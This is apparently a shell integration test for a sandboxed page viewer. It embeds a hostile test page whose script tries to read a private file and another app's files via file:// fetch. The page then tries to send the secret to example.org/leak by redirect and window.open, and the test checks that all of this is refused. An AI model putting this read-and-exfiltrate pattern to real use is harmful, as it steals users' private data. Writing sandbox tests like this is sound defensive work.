#!/usr/bin/env bash
# A book's page builds itself from its own data with fetch and XMLHttpRequest, then
# reaches for a private file of the reader's (mode 0600) and for the pages of
# another book running beside it: it gets its own data, nothing of the rest. Its
# script's redirect out of the book 1.5 s later, with what it found, and its
# window.open reach no handler; the link to a new window the reader clicks does. With
# "openbox" as second argument, under a window manager.
source "$(dirname "$0")/lib.sh"
install_xdg_open
start_x
[ "${2:-}" = "openbox" ] && start_wm

echo "the reader's secret" > "$WORK/secret.txt"
chown "$READER_UID:$READER_GID" "$WORK/secret.txt"
chmod 0600 "$WORK/secret.txt"

# Another book, running, with its pages unpacked in the private folder.
make_click_book
start_book "$WORK/book"
other_pid=$VIEWER_PID
wait_for_window "Click Book - First page" >/dev/null
other_folder=$(find "$PRIVATE_TMP" -mindepth 1 -maxdepth 1 -name 'td*' -type d)
[ -n "$other_folder" ] || fail "the other book has no unpack folder"

src="$WORK/trust"
mkdir -p "$src/data"
printf '{"heading": "Heading from JSON"}' > "$src/data/book.json"
printf 'Text from XMLHttpRequest' > "$src/data/more.txt"
cat > "$src/index.html" <<EOS
<html><head><title>Loading</title>
<style>body{font:24px sans-serif} a{display:block;position:fixed;top:50%;left:0;right:0;bottom:0;background:#def}</style>
</head><body><h1 id="own">-</h1><p id="xhr">-</p>
<a target="_blank" href="https://example.org/clicked">out</a>
<script>
const tryRead = (url) => fetch(url).then(r => r.text(), () => "refused").then(t => t.trim(), () => "refused");
async function run() {
  const own = await (await fetch("data/book.json")).json();
  document.getElementById("own").textContent = own.heading;
  const xhr = await new Promise((done) => {
    const x = new XMLHttpRequest();
    x.onload = () => done(x.responseText);
    x.onerror = () => done("refused");
    x.open("GET", "data/more.txt");
    x.send();
  });
  document.getElementById("xhr").textContent = xhr;
  const secret = await tryRead("file://$WORK/secret.txt");
  const other = await tryRead("file://$other_folder/index.html");
  document.title = "own:" + own.heading + "|" + xhr + " secret:" + secret + " other:" + (other === "refused" ? other : "read");
  setTimeout(() => {
    location.href = "https://example.org/leak?" + encodeURIComponent(secret);
    window.open("https://example.org/popup?" + encodeURIComponent(secret));
  }, 1500);
}
run();
</script></body></html>
EOS
"$BINDER" bind "$src" index.html -o "$WORK/trustbook" --title "Trust" --size 800x600 --keep-size >/dev/null
start_book "$WORK/trustbook"
w=$(wait_for_window "Trust - own:Heading from JSON|Text from XMLHttpRequest secret:refused other:refused")
[ -z "${SCREENSHOT:-}" ] || import -window root "$SCREENSHOT"
# The redirect has had its time, twice over.
sleep 3
[ ! -s "$XDG_OPEN_LOG" ] || fail "the page's own redirect or window reached xdg-open: $(cat "$XDG_OPEN_LOG")"
click_until_opened "$w" "https://example.org/clicked"
[ "$(cat "$XDG_OPEN_LOG")" = "https://example.org/clicked" ] || fail "xdg-open was asked for: $(cat "$XDG_OPEN_LOG")"
focus "$w"; xdotool key Escape; wait_for_exit 30
VIEWER_PID=$other_pid
kill -TERM "$VIEWER_PID"; wait_for_exit 30
assert_temp_clean
echo "PASS: the page reads its own book only and leaves it only by the reader's click"
